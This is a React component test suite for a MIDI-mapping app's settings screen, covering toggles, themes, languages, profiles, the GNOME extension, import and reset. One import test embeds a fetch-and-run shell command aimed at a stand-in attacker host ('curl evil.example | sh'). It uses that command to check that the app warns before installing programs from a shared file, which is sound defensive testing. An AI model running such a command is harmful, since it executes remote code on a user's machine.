// @vitest-environment happy-dom
import { act, cleanup, fireEvent, render, screen, within } from "@testing-library/react";
import { afterEach, beforeEach, describe, expect, it, vi } from "vitest";
import { createDefaultConfig, type AppConfig, type AppSettings, type Mapping, type Profile } from "../../../shared/config.js";
import { installBridgeStub, type BridgeStubControl } from "../../../../tests/doubles/virtualMidi/bridgeStub.js";
import { installVirtualMidi } from "../../../../tests/doubles/virtualMidi/virtualMidi.js";
import { TRANSLATIONS } from "../../i18n/index.js";
import { App } from "../App.js";

/**
 * Builds an enabled mapping with a keyboard action. Because it starts no program, an imported file
 * made only of these goes in without the launch question.
 */
function mapping(id: string): Mapping {
  return { id, name: `Map ${id}`, enabled: true, trigger: { type: "note", channel: 0, note: 36 }, action: { type: "keyboard-shortcut", keys: ["ctrl", "c"] } };
}

function profile(id: string, name: string, count: number): Profile {
  // Mapping ids come from the profile id and the index: profile("c", "Music", 2) holds c-0 and
  // c-1. They stay unique across profiles as long as the profile ids differ, and a count of 0
  // gives an empty list.
  return { id, name, mappings: Array.from({ length: count }, (_, i) => mapping(`${id}-${i}`)) };
}

/**
 * The active profile defaults to the first one, so an empty list throws unless an id is passed.
 * Naming another active profile means passing {} for the settings in between.
 */
function configWith(profiles: Profile[], settings: Partial<AppSettings> = {}, activeProfileId = profiles[0].id): AppConfig {
  const base = createDefaultConfig();
  // English is set before the caller's settings are spread, so tests can look controls up by their
  // English names while a caller can still override the language.
  return { ...base, profiles, activeProfileId, settings: { ...base.settings, language: "en", ...settings } };
}

let stub: BridgeStubControl;
/**
 * Moves the fake clock and lets promise callbacks run, inside act so that React has applied the
 * resulting updates before the next assertion. With 0 the clock stands still and only work that is
 * already due gets done.
 */
const advance = (ms: number) => act(async () => vi.advanceTimersByTimeAsync(ms));
/**
 * Reads the payload of the latest saveConfig call. Saving is not immediate for the tests, so they
 * advance 300 ms between a change and this read.
 */
const saved = () => stub.last("saveConfig") as AppConfig;

async function openSettings(config: AppConfig, tray = true) {
  // Both doubles must be on the window before the app renders, because the view falls back to the
  // window's bridge at render time.
  stub = installBridgeStub(window, { config, tray });
  installVirtualMidi(window);
  render(<App />);
  // Lets what the first render started settle, so the header exists before its Settings button is
  // looked up.
  await advance(0);
  fireEvent.click(screen.getByRole("button", { name: "Settings" }));
}

beforeEach(() => {
  // Must come before the app renders, so that the timers it sets for saving, disarming and alerts
  // run on the fake clock.
  vi.useFakeTimers();
  // The system preference is fixed to dark: a query that mentions "dark" matches and the listeners
  // do nothing. A page that turns light in a test can therefore only have followed the stored
  // theme.
  window.matchMedia = ((query: string) => ({
    matches: query.includes("dark"),
    media: query,
    addEventListener: () => {},
    removeEventListener: () => {},
  })) as unknown as typeof window.matchMedia;
});
afterEach(() => {
  // Unmounts while the fake clock is still installed, so timers cleared on unmount are looked up
  // on the clock that created them.
  cleanup();
  vi.useRealTimers();
});

/** A profile button's name and its count, which is the button's description. */
const shown = (b: HTMLElement) => `${b.textContent} · ${document.getElementById(b.getAttribute("aria-describedby") ?? "")?.textContent}`;

describe("general and appearance", () => {
  // Each row gives the label, the settings key, the stored value, the state shown at first and the
  // value stored after one click. The undefined row covers a setting that is absent: the level
  // overlay then shows as on, so the click stores false.
  it.each<[string, keyof AppSettings, boolean | undefined, boolean, boolean]>([
    ["Launch at login", "startOnBoot", false, false, true],
    ["Launch at login", "startOnBoot", true, true, false],
    ["Start minimized to tray", "startMinimized", false, false, true],
    ["Show volume and brightness on screen", "showLevelOverlay", undefined, true, false],
    ["Show volume and brightness on screen", "showLevelOverlay", false, false, true],
  ])("%s (%s stored as %s) shows on=%s and a click stores %s", async (label, field, stored, shownOn, next) => {
    const settings = { ...createDefaultConfig().settings, language: "en" as const };
    // Removes the key instead of storing undefined, which gives the same shape as a configuration
    // file that lacks the setting.
    if (stored === undefined) delete settings[field];
    else (settings as Record<string, unknown>)[field] = stored;
    await openSettings({ ...createDefaultConfig(), settings });
    const toggle = screen.getByRole("switch", { name: label });
    expect(toggle.getAttribute("aria-checked")).toBe(String(shownOn));
    fireEvent.click(toggle);
    await advance(300);
    // The stored value and the switch are checked separately, since a switch that flips without
    // saving, or saves without flipping, would pass one of the two checks.
    expect(saved().settings[field]).toBe(next);
    expect(toggle.getAttribute("aria-checked")).toBe(String(next));
  });

  it("stores a theme and the page follows it at once", async () => {
    await openSettings(configWith([profile("default", "Default", 0)], { theme: "dark" }));
    const group = screen.getByRole("radiogroup", { name: "Theme" });
    // The label text is read from each radio's parent, which pins the order of the options and
    // that Dark alone is checked.
    expect(within(group).getAllByRole("radio").map((r) => [r.parentElement?.textContent, (r as HTMLInputElement).checked])).toEqual([
      ["System", false],
      ["Light", false],
      ["Dark", true],
    ]);
    fireEvent.click(within(group).getByLabelText("Light"));
    // Checked before the clock moves, because the page must not wait for the save to change its
    // colours.
    expect(document.documentElement.getAttribute("data-theme")).toBe("light");
    await advance(300);
    expect(saved().settings.theme).toBe("light");
  });

  it("switches to Deutsch at once, stores it and tells the controller", async () => {
    await openSettings(configWith([profile("default", "Default", 0)]));
    const list = screen.getByRole("combobox", { name: "Language" }) as HTMLSelectElement;
    expect(list.value).toBe("en");
    // Each language is listed under its own name, so that a reader can find theirs whatever
    // language the page is in. The order is pinned too.
    expect([...list.options].map((o) => o.textContent)).toEqual([
      "English", "Português (Brasil)", "Français", "Deutsch", "Español (España)", "Español (Latinoamérica)", "Русский",
    ]);
    fireEvent.change(list, { target: { value: "de" } });
    // Expected German texts come from the translation table, so rewording a translation does not
    // break the test. The list has to be found again under its German label, as its accessible
    // name has changed.
    const de = TRANSLATIONS.de;
    expect(screen.getByRole("heading", { level: 1, name: de["settings.title"] })).toBeTruthy();
    expect(screen.getByText(de["settings.generalTitle"])).toBeTruthy();
    expect(screen.getByRole("button", { name: de["mappings.title"] })).toBeTruthy();
    expect((screen.getByRole("combobox", { name: de["settings.languageLabel"] }) as HTMLSelectElement).value).toBe("de");
    // Comparing the whole list of payloads proves one announcement and no repeats, and it happens
    // before the 300 ms needed for the save.
    expect(stub.calls.filter((c) => c.name === "languageChanged").map((c) => c.payload)).toEqual(["de"]);
    await advance(300);
    expect(saved().settings.language).toBe("de");
  });

  it("shows the language in use when none is stored", async () => {
    const config = configWith([profile("default", "Default", 0)]);
    // configWith fills in English, so the key has to be deleted for the system locale to count.
    // "fr-CA" then resolves to "fr".
    delete config.settings.language;
    // Set up by hand because openSettings passes no system locale and looks for the button by its
    // English name, which does not exist on a French page.
    stub = installBridgeStub(window, { config, systemLocale: "fr-CA" });
    installVirtualMidi(window);
    render(<App />);
    await advance(0);
    fireEvent.click(screen.getByRole("button", { name: TRANSLATIONS.fr["header.settings"] }));
    expect((screen.getByRole("combobox", { name: TRANSLATIONS.fr["settings.languageLabel"] }) as HTMLSelectElement).value).toBe("fr");
  });
});

describe("without a tray", () => {
  it("offers Quit in the header, and turns off starting minimised with the reason", async () => {
    // The stored value is true on purpose: without a tray the switch must still read as off and be
    // disabled, so what is shown differs from what is stored.
    await openSettings(configWith([profile("p1", "Default", 0)], { startMinimized: true }), false);
    const startMinimized = screen.getByRole("switch", { name: "Start minimized to tray" });
    expect((startMinimized as HTMLButtonElement).disabled).toBe(true);
    expect(startMinimized.getAttribute("aria-checked")).toBe("false");
    expect(screen.getByText(TRANSLATIONS.en["settings.startMinimizedNoTray"])).toBeTruthy();
    fireEvent.click(screen.getByRole("button", { name: "Quit" }));
    expect(stub.count("quitApp")).toBe(1);
  });

  it("shows neither with a tray", async () => {
    await openSettings(configWith([profile("p1", "Default", 0)]));
    expect((screen.getByRole("switch", { name: "Start minimized to tray" }) as HTMLButtonElement).disabled).toBe(false);
    // The query variant returns null where the get variant would throw, which is what a check for
    // absence needs.
    expect(screen.queryByRole("button", { name: "Quit" })).toBeNull();
  });
});

describe("profiles", () => {
  // A function rather than a stored list, so each call sees the buttons as they are after the
  // latest render. The anchored pattern leaves out the delete buttons, whose names also contain
  // "profile".
  const entries = () => screen.getAllByRole("button", { name: /^Switch to profile / });

  it("lists profiles with counts, switches, and offers delete only when there are two or more", async () => {
    // The active profile is the middle one, so marking the first entry by default would fail. The
    // counts 1, 0 and 2 cover the singular and both plural cases.
    await openSettings(configWith([profile("a", "Work", 1), profile("b", "Games", 0), profile("c", "Music", 2)], {}, "b"));
    expect(entries().map((e) => [shown(e), e.getAttribute("aria-current")])).toEqual([
      ["Work · 1 mapping", null],
      ["Games · 0 mappings", "true"],
      ["Music · 2 mappings", null],
    ]);
    fireEvent.click(screen.getByRole("button", { name: "Switch to profile Music" }));
    await advance(300);
    expect(saved().activeProfileId).toBe("c");
    expect(screen.getAllByRole("button", { name: /^Delete profile / })).toHaveLength(3);
  });

  it("shows no delete button for the only profile", async () => {
    await openSettings(configWith([profile("default", "Default", 0)]));
    expect(screen.queryAllByRole("button", { name: /Delete profile/ })).toHaveLength(0);
  });

  it("arms one delete button at a time, each for its full 3000 ms, and deletes on the second click", async () => {
    await openSettings(configWith([profile("a", "Work", 0), profile("b", "Games", 0), profile("c", "Music", 0)], {}, "a"));
    fireEvent.click(screen.getByRole("button", { name: "Delete profile Work" }));
    const armedA = screen.getByRole("button", { name: "Confirm deletion of profile Work" });
    expect(armedA.textContent).toBe("Delete?");
    expect(armedA.getAttribute("title")).toBe('Confirm delete "Work"?');
    // Work was armed at 0 ms and Games is armed at 2000 ms. If Games inherited the running timer
    // it would disarm at 3000 ms, after only 1000 ms of its own.
    await advance(2000);
    fireEvent.click(screen.getByRole("button", { name: "Delete profile Games" }));
    // Arming Games puts Work back to its plain title at once, without waiting for Work's own time
    // to run out.
    expect(screen.getByRole("button", { name: "Delete profile Work" }).getAttribute("title")).toBe('Delete profile "Work"');
    // This reaches 4999 ms, where Games must still be armed. One more millisecond completes its
    // 3000 ms and nothing is armed any longer.
    await advance(2999);
    expect(screen.getByRole("button", { name: "Confirm deletion of profile Games" })).toBeTruthy();
    await advance(1);
    expect(screen.queryByRole("button", { name: /Confirm deletion/ })).toBeNull();

    // The active one: the first remaining profile becomes active.
    fireEvent.click(screen.getByRole("button", { name: "Delete profile Work" }));
    fireEvent.click(screen.getByRole("button", { name: "Confirm deletion of profile Work" }));
    await advance(300);
    expect(saved().profiles.map((p) => p.id)).toEqual(["b", "c"]);
    expect(saved().activeProfileId).toBe("b");
    expect(entries()[0].getAttribute("aria-current")).toBe("true");
    // Focus lands on the entry that took the deleted one's place, not on the page.
    expect(document.activeElement).toBe(entries()[0]);
    // Music is last in the list, so no entry moves into its place and focus goes to the one before
    // it, Games. That leaves a single profile, and its delete button disappears.
    fireEvent.click(screen.getByRole("button", { name: "Delete profile Music" }));
    fireEvent.click(screen.getByRole("button", { name: "Confirm deletion of profile Music" }));
    expect(document.activeElement).toBe(screen.getByRole("button", { name: "Switch to profile Games" }));
    expect(screen.queryAllByRole("button", { name: /Delete profile/ })).toHaveLength(0);
  });

  it("creates a trimmed profile from the form, refuses blanks, and Escape keeps the typed name", async () => {
    await openSettings(configWith([profile("default", "Default", 3)]));
    fireEvent.click(screen.getByRole("button", { name: "New Profile" }));
    const field = screen.getByPlaceholderText("Profile name");
    // Opening the form moves focus into the field, so the name can be typed without another click.
    expect(document.activeElement).toBe(field);
    expect(screen.queryByRole("button", { name: "New Profile" })).toBeNull();
    // Three spaces trim to nothing. The disabled button blocks the mouse, but Enter is a separate
    // path and has to refuse the name as well, hence the wait and the count of zero saves.
    fireEvent.change(field, { target: { value: "   " } });
    expect((screen.getByRole("button", { name: "Create" }) as HTMLButtonElement).disabled).toBe(true);
    fireEvent.keyDown(field, { key: "Enter" });
    await advance(300);
    expect(stub.count("saveConfig")).toBe(0);

    // The surrounding spaces show where trimming happens: the draft comes back as "  Streaming "
    // after Escape, and only the created profile is named "Streaming".
    fireEvent.change(field, { target: { value: "  Streaming " } });
    fireEvent.keyDown(field, { key: "Escape" });
    expect(screen.queryByPlaceholderText("Profile name")).toBeNull();
    // The field that had focus is gone after Escape, so focus must return to the button that
    // opened the form.
    expect(document.activeElement).toBe(screen.getByRole("button", { name: "New Profile" }));
    fireEvent.click(screen.getByRole("button", { name: "New Profile" }));
    expect((screen.getByPlaceholderText("Profile name") as HTMLInputElement).value).toBe("  Streaming ");
    fireEvent.keyDown(screen.getByPlaceholderText("Profile name"), { key: "Enter" });
    await advance(300);
    expect(saved().profiles.map((p) => p.name)).toEqual(["Default", "Streaming"]);
    // The new profile's id is generated, so it is read back from the saved list. Creating a
    // profile also makes it the active one.
    expect(saved().activeProfileId).toBe(saved().profiles[1].id);
    expect(screen.getByRole("button", { name: "Switch to profile Streaming" }).getAttribute("aria-current")).toBe("true");
    fireEvent.click(screen.getByRole("button", { name: "New Profile" }));
    // A successful creation clears the draft, unlike Escape, so the next form starts empty.
    expect((screen.getByPlaceholderText("Profile name") as HTMLInputElement).value).toBe("");
    fireEvent.click(screen.getByRole("button", { name: "Cancel" }));
    expect(screen.queryByPlaceholderText("Profile name")).toBeNull();
  });
});

describe("the GNOME focus extension", () => {
  // Takes the extension state reported at first and the one that follows an installation. The
  // second wait lets the state requested on opening the settings arrive before anything is
  // checked.
  async function openOnGnome(state: string, afterInstall: string) {
    stub = installBridgeStub(window, { config: configWith([profile("a", "Work", 0)]), gnomeFocus: { state, afterInstall } });
    installVirtualMidi(window);
    render(<App />);
    await advance(0);
    fireEvent.click(screen.getByRole("button", { name: "Settings" }));
    await advance(0);
  }

  it.each([
    ["after-login", /Log out and back in/],
    ["failed", /could not be installed/],
  ])("is installed only on the user's click, and then says %s", async (afterInstall, says) => {
    await openOnGnome("not-installed", afterInstall);
    expect(screen.getByText(/only to its own extensions/)).toBeTruthy();
    // Opening the settings must not install anything by itself; the count may rise to one only
    // after the click.
    expect(stub.count("installGnomeFocus")).toBe(0);
    fireEvent.click(screen.getByRole("button", { name: "Install the GNOME extension" }));
    await advance(0);
    expect(stub.count("installGnomeFocus")).toBe(1);
    expect(screen.getByText(says)).toBeTruthy();
    // A failed installation keeps the button so the user can try again, while one that waits for
    // the next login removes it.
    expect(screen.queryByRole("button", { name: "Install the GNOME extension" }) !== null).toBe(afterInstall === "failed");
  });

  it("offers nothing to install once it runs, nor on another desktop", async () => {
    await openOnGnome("running", "running");
    expect(screen.getByText(/profiles follow the program in front/)).toBeTruthy();
    expect(screen.queryByRole("button", { name: "Install the GNOME extension" })).toBeNull();
    // Unmounts the first app before openSettings renders another into the same document; otherwise
    // the queries could match leftovers of the first. The second stub is given no GNOME state,
    // which stands for another desktop.
    cleanup();
    await openSettings(configWith([profile("a", "Work", 0)]));
    expect(screen.queryByText("Program in front on GNOME")).toBeNull();
  });
});

describe("advanced", () => {
  const advanced = () => screen.getByRole("button", { name: "Advanced" });
  // The file input is found by selector and assumed to exist, so callers open the Advanced card
  // first.
  const chooser = () => document.querySelector<HTMLInputElement>('input[type="file"]')!;
  function choose(file: File) {
    // A file input's list cannot be assigned a plain array, so the property is redefined on the
    // element. It is configurable because one test chooses several files in turn, and a second
    // definition would otherwise throw.
    Object.defineProperty(chooser(), "files", { value: [file], configurable: true });
    fireEvent.change(chooser());
  }

  it("opens and closes, and stores knob responsiveness with balanced as the default", async () => {
    await openSettings(configWith([profile("default", "Default", 0)]));
    expect(advanced().getAttribute("aria-expanded")).toBe("false");
    expect(screen.getByText("Knob responsiveness, import/export, reset. Most people never need these.")).toBeTruthy();
    expect(screen.queryByRole("radiogroup", { name: "Knob Responsiveness" })).toBeNull();
    fireEvent.click(advanced());
    expect(advanced().getAttribute("aria-expanded")).toBe("true");
    const group = screen.getByRole("radiogroup", { name: "Knob Responsiveness" });
    // The fixture stores nothing of its own for this setting, so the checked option is the
    // default.
    expect((within(group).getByLabelText("Balanced (default)") as HTMLInputElement).checked).toBe(true);
    fireEvent.click(within(group).getByLabelText("Smooth — fewer updates"));
    await advance(300);
    expect(saved().settings.knobResponsiveness).toBe("smooth");
    expect(chooser().accept).toBe(".json");
    fireEvent.click(advanced());
    // The Theme group is still on the page, so the check is that the one group left is not this
    // one. With the card still open there would be two groups and the query would throw.
    expect(screen.queryByRole("radiogroup")?.getAttribute("aria-label")).not.toBe("Knob Responsiveness");
  });

  it("shows each failed import for 5000 ms from its own failure and resets the chooser", async () => {
    const config = configWith([profile("default", "Default", 0)]);
    await openSettings(config);
    fireEvent.click(advanced());
    choose(new File(["not json"], "broken.json"));
    await advance(0);
    expect(screen.getByRole("alert").textContent).toBe("Import failed: Invalid JSON file");
    // The chooser is emptied after each attempt, because a browser fires no change event when the
    // same file is picked again, for example after correcting it.
    expect(chooser().value).toBe("");
    // The second failure comes 3000 ms after the first. On the first one's timer the alert would
    // vanish at 5000 ms; on its own it stays through 7999 ms and goes at 8000 ms.
    await advance(3000);
    const bad = configWith([profile("p", "P", 3)]);
    // Channels count from 0 to 15, so 16 is the first value out of range. It sits in the third
    // mapping of the first profile, which the message reports as
    // profiles.0.mappings.2.trigger.channel.
    (bad.profiles[0].mappings[2].trigger as { channel: number }).channel = 16;
    choose(new File([JSON.stringify(bad)], "bad.json"));
    await advance(0);
    expect(screen.getByRole("alert").textContent).toMatch(/^Import failed: profiles\.0\.mappings\.2\.trigger\.channel: ./);
    await advance(4999);
    expect(screen.getByRole("alert")).toBeTruthy();
    await advance(1);
    expect(screen.queryByRole("alert")).toBeNull();
    // Neither failed import may leave a trace in the saved configuration.
    expect(stub.count("saveConfig")).toBe(0);

    const good = configWith([profile("x", "Imported", 1)], { theme: "light" });
    choose(new File([JSON.stringify(good)], "good.json"));
    await advance(300);
    // Comparing the whole configuration shows that an import replaces everything, theme included,
    // instead of merging. This file starts no programs, so no question comes up on the way.
    expect(saved()).toEqual(good);
  });

  it.each<[string, string, boolean]>([
    ["Cancel", "Cancel", false],
    ["Import and allow", "Import and allow these programs", true],
  ])("shows the programs an imported file would start, with their arguments, and %s decides", async (_name, button, installs) => {
    await openSettings(configWith([profile("default", "Default", 0)]));
    fireEvent.click(advanced());
    // One mapping starts a program and the other sends a shortcut, so the review must count and
    // list exactly one.
    const shared = configWith([{ id: "s", name: "Shared", mappings: [
      { ...mapping("a"), name: "Pad 1", action: { type: "launch-app", command: "/bin/sh", args: ["-c", "curl evil.example | sh"] } },
      mapping("b"),
    ] }]);
    choose(new File([JSON.stringify(shared)], "shared.json"));
    await advance(0);
    const dialog = screen.getByRole("alertdialog");
    expect(within(dialog).getByRole("heading").textContent).toContain("This file starts programs (1)");
    // Each argument is quoted separately, so the reader can see where one ends and the next
    // begins: here two arguments, the second containing spaces. The name and the command run
    // together only because textContent joins neighbouring elements.
    expect([...dialog.querySelectorAll("[data-launch-review]")].map((li) => li.textContent)).toEqual(['Shared › Pad 1/bin/sh "-c" "curl evil.example | sh"']);
    // Nothing has taken effect while the question is open.
    await advance(1000);
    expect(stub.count("saveConfig")).toBe(0);
    expect(stub.count("stageConfig")).toBe(0);
    fireEvent.click(within(dialog).getByRole("button", { name: button }));
    await advance(300);
    expect(screen.queryByRole("alertdialog")).toBeNull();
    // Allowing saves exactly once and cancelling not at all, so the answer alone decides whether
    // the file is installed.
    expect(stub.count("saveConfig")).toBe(installs ? 1 : 0);
    if (installs) expect(saved()).toEqual(shared);
  });

  it("resets to defaults on the second click within 3000 ms", async () => {
    await openSettings(configWith([profile("a", "Work", 2), profile("b", "Games", 0)], { knobResponsiveness: "responsive" }));
    fireEvent.click(advanced());
    fireEvent.click(screen.getByRole("button", { name: "Reset all settings to defaults" }));
    expect(screen.getByRole("button", { name: "Confirm reset to defaults" }).textContent).toBe("Are you sure?");
    // The first arming is left to lapse, which restores the plain label. The reset then needs two
    // fresh clicks; a single late one would only arm it again.
    await advance(3000);
    expect(screen.getByRole("button", { name: "Reset all settings to defaults" }).textContent).toBe("Reset to Defaults");
    fireEvent.click(screen.getByRole("button", { name: "Reset all settings to defaults" }));
    fireEvent.click(screen.getByRole("button", { name: "Confirm reset to defaults" }));
    await advance(300);
    // Compared with the complete defaults, so both fixture profiles, the responsiveness and the
    // language must all be gone.
    expect(saved()).toEqual(createDefaultConfig());
    expect(screen.getAllByRole("button", { name: /^Switch to profile / }).map(shown)).toEqual(["Default · 0 mappings"]);
  });
});

describe("footer and view lifetime", () => {
  it("shows the version, keeps Check for Updates disabled until the request settles, and links out", async () => {
    await openSettings(configWith([profile("default", "Default", 0)]));
    expect(screen.getByText("Version 1.4.2")).toBeTruthy();
    // Assigned inside the promise below, which is created when the view calls the bridge, so it
    // can be used only after the click.
    let settle!: () => void;
    stub.bridge.checkForUpdates = () => new Promise<null>((_resolve, reject) => (settle = () => reject(new Error("offline"))));
    const check = screen.getByRole("button", { name: "Check for Updates" }) as HTMLButtonElement;
    fireEvent.click(check);
    expect(check.disabled).toBe(true);
    // The request is still open after ten seconds, which shows that the button waits for the
    // answer and not for a timeout.
    await advance(10000);
    expect(check.disabled).toBe(true);
    // Ends the request with a rejection, so this covers the failing path: an offline check must
    // free the button as well.
    settle();
    await advance(0);
    expect(check.disabled).toBe(false);
    const community = screen.getByRole("link", { name: "Join the Velmora Community forum" });
    const support = screen.getByRole("link", { name: "Support Velmora" });
    for (const link of [community, support]) expect(link.getAttribute("target")).toBe("_blank");
    // Compares the two addresses with each other instead of fixing them, which catches both links
    // pointing to the same page.
    expect(support.getAttribute("href")).not.toBe(community.getAttribute("href"));
  });

  it("starts afresh after leaving: Advanced closed, form hidden, nothing armed", async () => {
    await openSettings(configWith([profile("a", "Work", 0), profile("b", "Games", 0)]));
    fireEvent.click(screen.getByRole("button", { name: "Advanced" }));
    fireEvent.click(screen.getByRole("button", { name: "New Profile" }));
    fireEvent.click(screen.getByRole("button", { name: "Delete profile Games" }));
    // Leaving for Mappings unmounts the view and drops its local state. All three changes made
    // above are local, so none may be there on return.
    fireEvent.click(screen.getByRole("button", { name: "Mappings" }));
    fireEvent.click(screen.getByRole("button", { name: "Settings" }));
    expect(screen.getByRole("button", { name: "Advanced" }).getAttribute("aria-expanded")).toBe("false");
    expect(screen.getByRole("button", { name: "New Profile" })).toBeTruthy();
    expect(screen.queryByRole("button", { name: /Confirm deletion/ })).toBeNull();
  });
});
